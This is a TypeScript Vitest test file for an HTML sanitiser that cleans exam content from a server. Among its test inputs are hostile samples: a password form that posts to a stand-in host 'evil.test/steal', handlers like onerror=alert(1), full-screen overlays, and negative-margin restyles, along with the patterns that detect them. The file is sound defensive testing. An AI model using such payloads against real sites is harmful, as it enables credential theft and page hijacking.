// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { cleanStyle, isAllowedImageSource, sanitizeHtml } from './sanitize'
import { HOSTILE_HTML, RICH_SAMPLE } from './richTextCorpus'

/** What exam content may hold, element by element, as the rules for server text give it. */
const KEPT_TAGS = new Set(
  'p br span div strong b em i u s sub sup small ul ol li table caption colgroup col thead tbody tfoot tr th td h1 h2 h3 h4 h5 h6 blockquote pre code hr img a'.split(' '),
)
const KEPT_ATTRIBUTES = new Set(['style', 'title', 'alt', 'src', 'width', 'height', 'href', 'target', 'rel', 'colspan', 'rowspan'])
const HARMLESS_STYLE =
  /^(color|background-color|font-(size|weight|style)|text-align|text-decoration(-line|-color|-style)?|(margin|padding)(-(top|right|bottom|left))?|line-height|vertical-align)$/
const IMAGE_STYLE = /^(width|max-width|height)$/

/** Every way the sanitised text could still act, leave its block or take the app somewhere: none may be found. */
function breaches(html: string): string[] {
  const found: string[] = []
  // Content of a template is inert: parsing the result here runs no script and loads no picture
  // while it is being inspected. Its elements hang under `content`, not under the template itself.
  const holder = document.createElement('template')
  holder.innerHTML = html
  for (const element of holder.content.querySelectorAll('*')) {
    const tag = element.localName
    // The namespace matters because SVG has an `a` of its own, which would pass on its name alone.
    if (!KEPT_TAGS.has(tag) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`element ${tag}`)
    for (const { name, value } of element.attributes) {
      if (!KEPT_ATTRIBUTES.has(name)) found.push(`attribute ${name} on ${tag}`)
      if (/alert|evil\.test|script:/i.test(value)) found.push(`${name}="${value}"`)
    }
    const src = element.getAttribute('src')
    // A relative source is resolved as attributeCheck does it, so `src=x` on a web page is no
    // breach; only its handler has to go. An address that does not parse throws, which fails the
    // test as well.
    if (src !== null && !/^(https?:|data:image\/(png|jpeg|gif|webp)[;,])/i.test(new URL(src, document.baseURI).href)) found.push(`src ${src}`)
    const href = element.getAttribute('href')
    if (href !== null) {
      // Tested as written, not resolved: against the page, `/#/pages/user/user` would become an
      // http address and look like an outside link.
      if (!/^(https?:\/\/|tel:)/i.test(href)) found.push(`href ${href}`)
      if (element.getAttribute('target') !== '_blank' || element.getAttribute('rel') !== 'noopener noreferrer') found.push(`link ${href} opens in the app`)
    }
    for (const declaration of (element.getAttribute('style') ?? '').split(';').filter(Boolean)) {
      // Two pieces hold the whole declaration, since VALUE_CHARACTERS admits no colon in a value.
      const [property, value = ''] = declaration.split(':')
      if (!HARMLESS_STYLE.test(property) && !(tag === 'img' && IMAGE_STYLE.test(property))) found.push(`style ${declaration} on ${tag}`)
      // An allowed property can still carry a harmful value. `margin:-300px 0 0 0` is caught at
      // its start and `margin:0 -4px` after the space, while `vertical-align:-0.2em` passes.
      if (/url\(|expression|\\/.test(value) || (property.startsWith('margin') && /(^|\s)-/.test(value))) found.push(`style ${declaration}`)
    }
  }
  // Searches the text between the tags too, which the loop over attributes does not see.
  if (/evil\.test/.test(html)) found.push('an address of evil.test')
  return found
}

describe('sanitizeHtml on hostile server text', () => {
  // The cases below are generated from the corpus, so a shortened list would otherwise pass
  // unnoticed.
  it('holds a corpus of at least 50 payloads', () => {
    expect(HOSTILE_HTML.length).toBeGreaterThanOrEqual(50)
  })

  it.each(HOSTILE_HTML)('%s: nothing can run, restyle the app or navigate', (_name, payload) => {
    const clean = sanitizeHtml(payload)
    expect(breaches(clean)).toEqual([])
    // Parsing the result again changes nothing: no markup that mutates into something else later.
    expect(sanitizeHtml(clean)).toBe(clean)
  })

  it.each([
    ['form button', '<form><button>查看解析</button></form>', '查看解析'],
    ['password form', '<form action="http://evil.test/steal" method="post"><input type="password"><input type="submit" value="提交"></form>', ''],
    ['fixed overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">覆盖</div>', '<div>覆盖</div>'],
    ['style sheet', '<style>button{display:none}</style><p>题干</p>', '<p>题干</p>'],
    ['handler beside a style', '<p style="color:red" onmouseover="alert(1)">题干</p>', '<p style="color:red">题干</p>'],
    ['negative margin beside a font size', '<p style="font-size:14px;margin:-300px 0 0 0">上移</p>', '<p style="font-size:14px">上移</p>'],
    [
      'link asking for the app window',
      '<a href="https://outside.test/a" target="_self">官网</a>',
      '<a href="https://outside.test/a" target="_blank" rel="noopener noreferrer">官网</a>',
    ],
    ['link into the app', '<a href="/#/pages/user/user">我的</a>', '<a>我的</a>'],
  ])('%s keeps only its harmless part', (_name, payload, expected) => {
    expect(sanitizeHtml(payload)).toBe(expected)
  })
})

describe('sanitizeHtml on exam content', () => {
  it('keeps pictures with their size, coloured spans, sub/sup in formulas, tables and outside links', () => {
    // Links are the one expected difference. The sample's styles must already be in the form
    // cleanStyle writes, without spaces around the colon or a final semicolon, or the comparison
    // fails.
    const expected = RICH_SAMPLE.replace(/<a href="([^"]+)">/g, '<a href="$1" target="_blank" rel="noopener noreferrer">')
    expect(sanitizeHtml(RICH_SAMPLE)).toBe(expected)
  })

  // `!important` or a quote trips UNSAFE_STYLE and empties the whole style, while a refused
  // property or value costs just its own declaration: `margin-right:-1px` goes and
  // `margin-left:1px` stays.
  it.each([
    ['span', 'COLOR: #E33 ; font-size:16PX', 'color:#e33;font-size:16px'],
    ['span', 'color:rgb(255, 0, 0);background-color:hsla(0, 0%, 90%, .5)', 'color:rgb(255, 0, 0);background-color:hsla(0, 0%, 90%, .5)'],
    ['sup', 'vertical-align:-0.2em;line-height:1', 'vertical-align:-0.2em;line-height:1'],
    ['p', 'text-align:justify;text-decoration:underline;margin:0 0 8px;padding:4px', 'text-align:justify;text-decoration:underline;margin:0 0 8px;padding:4px'],
    ['img', 'width:200px;max-width:100%;height:auto', 'width:200px;max-width:100%;height:auto'],
    ['div', 'width:200px;height:900px;color:red', 'color:red'],
    ['span', 'color:red !important', ''],
    ['span', 'color:red;font-family:"x"', ''],
    ['span', 'margin-left:1px;margin-right:-1px', 'margin-left:1px'],
  ])('on %s, style "%s" becomes "%s"', (tag, style, expected) => {
    expect(cleanStyle(style, tag)).toBe(expected)
  })

  // `//img.test/a.png` takes https from the base given below. The ftp, blob and SVG data addresses
  // parse, but their protocols are not in WEB_PROTOCOLS.
  it.each([
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:image/jpeg;base64,/9j/4AAQ', true],
    ['DATA:image/webp,UklGR', true],
    ['data:image/svg+xml,<svg/>', false],
    ['data:text/html,x', false],
    ['/profile/upload/a.png', true],
    ['//img.test/a.png', true],
    ['ftp://img.test/a.png', false],
    ['blob:https://img.test/1', false],
  ])('picture source %s allowed: %s', (src, allowed) => {
    expect(isAllowedImageSource(src, 'https://app.test/index.html')).toBe(allowed)
  })
})

describe('sanitizeHtml fast path', () => {
  it('passes plain text through as it is, entities included, and still cleans text that holds markup', () => {
    expect(sanitizeHtml('函数 y = x² 的对称轴 &amp; 顶点')).toBe('函数 y = x² 的对称轴 &amp; 顶点')
    // Inserting the result turns `&lt;` into a character of text, so the escaped picture must not
    // become an element.
    const holder = document.createElement('div')
    holder.innerHTML = sanitizeHtml('a &lt;img src=x onerror=alert(1)&gt; b')
    expect(holder.children.length).toBe(0)
    expect(sanitizeHtml('1 < 2 <img src=x onerror=alert(1)>')).not.toContain('onerror')
  })

  it('gives the empty text for no html', () => {
    expect(sanitizeHtml(undefined)).toBe('')
  })
})
